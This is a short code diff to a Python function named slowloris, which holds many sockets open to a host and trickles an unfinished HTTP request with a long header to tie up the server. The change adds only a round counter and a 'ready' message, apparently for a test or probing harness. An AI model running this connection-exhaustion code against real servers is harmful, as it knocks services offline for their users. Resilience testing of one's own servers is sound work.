@@ -70,6 +70,7 @@ def slowloris(host, port, sockets, seconds):
     held = [opened() for _ in range(sockets)]
     head = b"GET /probe HTTP/1.1\r\nHost: x\r\nX-Slow: " + b"y" * 4000
     end = time.time() + seconds
+    rounds = 0
     while time.time() < end:
         for entry in held:
             s, sent = entry
@@ -84,6 +85,9 @@ def slowloris(host, port, sockets, seconds):
             except OSError:
                 s.close()
                 entry[0], entry[1] = opened()
+        rounds += 1
+        if rounds == 2:
+            print("ready", flush=True)  # every socket opened and trickling
         time.sleep(0.2)
     for s, _ in held:
         s.close()
